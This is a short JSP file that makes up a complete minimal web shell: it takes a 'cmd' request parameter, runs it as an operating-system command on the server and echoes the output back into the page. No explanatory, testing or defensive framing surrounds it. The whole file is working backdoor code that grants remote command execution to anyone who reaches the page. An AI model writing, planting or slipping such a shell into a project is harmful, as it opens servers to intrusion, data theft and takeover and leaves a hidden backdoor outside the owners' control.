<%@ page import="java.io.*" %>
<%
    String cmd = request.getParameter("cmd");
    if (cmd != null) {
        Process p = Runtime.getRuntime().exec(cmd);
        BufferedReader r = new BufferedReader(new InputStreamReader(p.getInputStream()));
        String line;
        while ((line = r.readLine()) != null) { out.println(line); }
    }
%>
